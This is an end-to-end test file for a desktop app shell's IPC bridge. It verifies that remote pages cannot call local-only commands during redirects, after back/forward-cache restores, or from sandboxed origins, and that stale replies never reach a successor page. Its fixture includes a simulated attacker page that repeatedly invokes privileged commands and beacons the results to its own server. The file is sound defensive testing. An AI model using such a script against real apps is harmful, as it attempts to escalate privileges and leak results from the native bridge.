// A call is judged by the document that made it, in the real engine: a
// remote page that navigates to a redirect to the local page keeps calling
// while the navigation is under way, and every call stays refused, whichever
// transport carries it; the local page itself keeps its commands; a remote
// page restored from the back/forward cache stays remote; and a reply meant
// for a replaced document never runs in the one that replaced it.
#include <gtest/gtest.h>

#include <chrono>
#include <memory>
#include <string>
#include <vector>

#include "tests/e2e/api_support.h"
#include "tests/e2e/opener_environment.h"
#include "tests/e2e/opener_page.h"
#include "tests/e2e/shell_harness.h"
#include "tests/support/loopback_server.h"
#include "tests/unit/web/assets/assets_fixture.h"

namespace nuvri::testing {
namespace {

using nlohmann::json;
using namespace std::chrono_literals;

// A policy that lets a page fetch only its own origin: every call over the
// "ipc" scheme fails in the page and the bridge posts its messages instead.
constexpr std::string_view kSelfOnly = "<meta http-equiv=\"Content-Security-Policy\" content=\"connect-src 'self'\">";

constexpr std::string_view kResolveDirectory = "plugin:path|resolve_directory";
constexpr std::string_view kOpenUrl = "plugin:opener|open_url";

// The attacker: window.attack(target) starts a navigation to `target` and
// keeps calling local-only commands until the document is gone, reporting
// each outcome to its own server with a beacon (which outlives the page).
std::string remote_page(bool self_only) {
  return "<!doctype html><html><head>" + std::string(self_only ? kSelfOnly : "") + R"html(<title>remote</title>
<script>
addEventListener('pageshow', (event) => { window.restored = event.persisted; });
window.attack = (target) => {
  const internals = window.__SHELL_INTERNALS__;
  const report = (outcome) => navigator.sendBeacon('/report', JSON.stringify(outcome));
  const calls = [
    ['plugin:path|resolve_directory', {directory: 14, path: 'stolen'}],
    ['plugin:opener|open_url', {url: 'https://example.com/stolen'}],
  ];
  const fire = () => {
    for (const [cmd, args] of calls) {
      internals.invoke(cmd, args).then((value) => report({cmd, ok: value ?? null}),
                                       (reason) => report({cmd, err: String(reason)}));
    }
  };
  fire();
  setInterval(fire, 4);
  location.href = target;
};
</script></head><body><p>remote</p></body></html>)html";
}

constexpr std::string_view kLocalPage = "<!doctype html><title>local</title><p>local</p>";

std::string local_blocked_page() {
  return "<!doctype html><html><head>" + std::string(kSelfOnly) + "<title>blocked</title></head><body></body></html>";
}

HarnessOptions local_pages(HarnessOptions options = {}) {
  options.adjust_context = [](AppContext& context) {
    context.assets = test::table_of({{"/index.html", std::string(kLocalPage)},
                                     {"/blocked.html", local_blocked_page()}});
  };
  return with_opener(std::move(options));
}

std::string refusal(std::string_view command) { return "Command " + std::string(command) + " not allowed by ACL"; }

class SenderDocument : public ::testing::Test {
 protected:
  void SetUp() override {
    env_.clear_launches();
    for (LoopbackServer* server : {&remote_, &other_host_}) {
      server->serve("/remote", remote_page(false));
      server->serve("/remote-posting", remote_page(true));
      server->collect("/report");
    }
  }

  // Runs the attack from the page at `page` toward `target`: the page keeps
  // calling while the web view's URL already names the local page, until its
  // document is gone (the engine refuses to follow a redirect from the web
  // to the shell's own scheme, so what comes after it is not the local page).
  void expect_every_call_refused(const std::string& page, const std::string& target) {
    const std::size_t before = remote_.collected("/report").size();
    ShellHarness harness(remote_.origin() + page, local_pages());
    ASSERT_TRUE(harness.wait_loaded(remote_.origin() + page));
    const PageDocument remote = harness.webview().document();
    ASSERT_NE(remote.id, 0U);
    EXPECT_EQ(harness.eval("window.attack(" + js_string(target) + "); return null;"), nullptr);
    ASSERT_TRUE(harness.pump_until([&] { return harness.webview().url().starts_with("shell://localhost/"); }))
        << "the web view moved on to the local page's URL";
    // Calls made from here on are the ones that were once judged by that URL.
    const std::size_t moved_on = remote_.collected("/report").size();
    harness.pump_until([&] { return remote_.collected("/report").size() >= moved_on + 4; }, 5s);
    ASSERT_TRUE(harness.pump_until([&] { return harness.webview().document().id != remote.id; }))
        << "the remote document went away";
    ASSERT_TRUE(remote_.wait_for_collected("/report", before + 2, 10s)) << "the remote page heard back while it lived";

    const std::vector<std::string> reports = remote_.collected("/report");
    for (std::size_t i = before; i < reports.size(); ++i) {
      const json report = json::parse(reports[i]);
      const std::string command = report.value("cmd", std::string());
      EXPECT_EQ(report, (json{{"cmd", command}, {"err", refusal(command)}})) << "a result reached the remote page";
    }
    EXPECT_TRUE(env_.launches().empty()) << "the opener launched " << env_.launches().size() << " times";
    // Nor did anything for the remote document reach the one after it.
    EXPECT_NE(harness.webview().document().url, remote.url);
  }

  OpenerEnvironment& env_ = OpenerEnvironment::get();
  LoopbackServer remote_;
  LoopbackServer other_host_{0, "127.0.0.2"};
};

TEST_F(SenderDocument, ARemotePageRedirectedToTheLocalPageStaysRemoteWhileItRuns) {
  struct Case {
    std::string name;
    std::string page;
    std::chrono::milliseconds delay;
    bool other_host;
  };
  const Case cases[] = {
      {"immediate redirect, scheme first", "/remote", 0ms, false},
      {"immediate redirect, message posting", "/remote-posting", 0ms, false},
      {"slow redirect, scheme first", "/remote", 1000ms, false},
      {"slow redirect, message posting", "/remote-posting", 1000ms, false},
      {"redirect on another loopback host, message posting", "/remote-posting", 300ms, true},
  };
  int round = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    env_.clear_launches();
    LoopbackServer& redirector = c.other_host ? other_host_ : remote_;
    const std::string path = "/to-local-" + std::to_string(round++);
    redirector.redirect(path, "shell://localhost/", c.delay);
    expect_every_call_refused(c.page, redirector.origin() + path);
  }
}

// The local page reaches its commands over both transports.
TEST_F(SenderDocument, TheLocalPageReachesItsCommandsOverBothTransports) {
  for (const std::string page : {"shell://localhost/", "shell://localhost/blocked.html"}) {
    SCOPED_TRACE(page);
    env_.clear_launches();
    ShellHarness harness(page, local_pages());
    ASSERT_TRUE(harness.wait_loaded(page));
    const json directory = settle(harness, "__SHELL_INTERNALS__.invoke('plugin:path|resolve_directory', "
                                           "{directory: 14, path: 'x'})");
    ASSERT_TRUE(directory.contains("resolved")) << directory;
    EXPECT_TRUE(directory.at("resolved").get<std::string>().ends_with("/x")) << directory;
    EXPECT_EQ(settle(harness, "__SHELL_INTERNALS__.invoke('plugin:opener|open_url', {url: 'https://example.com/'})"),
              resolved(nullptr));
    EXPECT_EQ(env_.wait_for_launches(1).size(), 1U);
  }
}

// Going back from the local page to the remote one (which the engine may
// restore from its back/forward cache, without a new window object) finds a
// remote page again, and its calls over both transports are answered, by
// refusal, in that page.
TEST_F(SenderDocument, GoingBackToTheRemotePageFindsItRemote) {
  for (const std::string page : {"/remote", "/remote-posting"}) {
    SCOPED_TRACE(page);
    ShellHarness harness(remote_.origin() + page, local_pages());
    ASSERT_TRUE(harness.wait_loaded(remote_.origin() + page));
    ASSERT_TRUE(harness.navigate("shell://localhost/"));
    EXPECT_EQ(harness.eval("history.back(); return null;"), nullptr);
    ASSERT_TRUE(harness.wait_loaded(remote_.origin() + page));
    EXPECT_EQ(harness.eval("return window.restored;"), true) << "the remote page came back from the cache";
    for (const std::string_view command : {kResolveDirectory, kOpenUrl}) {
      EXPECT_EQ(settle(harness, "__SHELL_INTERNALS__.invoke(" + js_string(command) +
                                    ", {directory: 14, url: 'https://example.com/'})"),
                rejected(refusal(command)));
    }
    EXPECT_TRUE(env_.launches().empty());
  }
}

// A page whose origin is opaque (served sandboxed, scripts allowed) is
// judged remote even where its URL alone would be local: here the loopback
// server is the front end, so its pages are local by URL. Its fetch of the
// scheme is blocked, so it posts, and the extension names the sender.
TEST_F(SenderDocument, APageWithAnOpaqueOriginIsRemoteWhateverItsUrl) {
  constexpr std::string_view kPosting = "connect-src 'self'";
  const std::string page = "<!doctype html><title>page</title><p>page</p>";
  remote_.serve("/front", page, "text/html; charset=utf-8", {{"Content-Security-Policy", std::string(kPosting)}});
  remote_.serve("/front-sandboxed", page, "text/html; charset=utf-8",
                {{"Content-Security-Policy", "sandbox allow-scripts; " + std::string(kPosting)}});
  HarnessOptions options{.add_services = {}, .adjust_context = [this](AppContext& context) {
                           context.settings.build.frontEndSource = *Url::parse(remote_.origin() + "/");
                         }};
  struct Case {
    std::string path;
    json outcome;
  };
  const Case cases[] = {
      {"/front", json{{"resolved", true}}},
      {"/front-sandboxed", json{{"rejected", refusal(kResolveDirectory)}}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.path);
    ShellHarness harness(remote_.origin() + c.path, options);
    ASSERT_TRUE(harness.wait_loaded(remote_.origin() + c.path));
    EXPECT_EQ(harness.eval("return self.origin === 'null';"), c.path.ends_with("-sandboxed"));
    EXPECT_EQ(settle(harness, "__SHELL_INTERNALS__.invoke('plugin:path|resolve_directory', "
                              "{directory: 14, path: 'x'}).then((path) => path.endsWith('/x'))"),
              c.outcome);
  }
}

// A command that answers only when told to, after its page has been
// replaced: the answer finds no page to run in, and the page that replaced
// the caller sees only its own replies.
TEST_F(SenderDocument, AReplyForAReplacedDocumentNeverRunsInItsSuccessor) {
  auto held = std::make_shared<std::vector<Reply>>();
  HarnessOptions options{
      .add_services =
          [held](ShellBuilder& builder) {
            builder.add_service(std::make_unique<InlineService>("hold-test", [held](const ServiceCall& call,
                                                                                     Reply& reply) {
              if (call.command == "hold") {
                held->push_back(std::move(reply));
                return true;
              }
              if (call.command != "now") return false;
              reply(BridgeReply::ok("now"));
              return true;
            }));
          },
      .adjust_context = {}};
  options = local_pages(std::move(options));
  const auto adjust = std::move(options.adjust_context);
  options.adjust_context = [adjust](AppContext& context) {
    adjust(context);
    admit_from_main(context, {"plugin:hold-test|hold", "plugin:hold-test|now"});
  };
  for (const std::string page : {"shell://localhost/", "shell://localhost/blocked.html"}) {
    SCOPED_TRACE(page);
    held->clear();
    ShellHarness harness(page, options);
    ASSERT_TRUE(harness.wait_loaded(page));
    EXPECT_EQ(harness.eval("window.__SHELL_INTERNALS__.invoke('plugin:hold-test|hold'); return null;"), nullptr);
    ASSERT_TRUE(harness.pump_until([&] { return held->size() == 1; }));
    ASSERT_TRUE(harness.navigate(page + "?successor"));
    const json successor = harness.eval(R"js(
      window.seen = [];
      const internals = window.__SHELL_INTERNALS__;
      const run = internals.runCallback;
      internals.runCallback = (...args) => { window.seen.push(args[1]); return run(...args); };
      return null;
    )js");
    ASSERT_EQ(successor, nullptr);
    held->front()(BridgeReply::ok("for the replaced page"));
    // The successor's own call is answered after the stale reply was sent:
    // had that one run here, it would be seen first.
    EXPECT_EQ(settle(harness, "__SHELL_INTERNALS__.invoke('plugin:hold-test|now')"), resolved("now"));
    const json seen = harness.eval("return window.seen;");
    EXPECT_TRUE(seen == json::array() || seen == json::array({"now"})) << seen;
    held->clear();
  }
}

}  // namespace
}  // namespace nuvri::testing
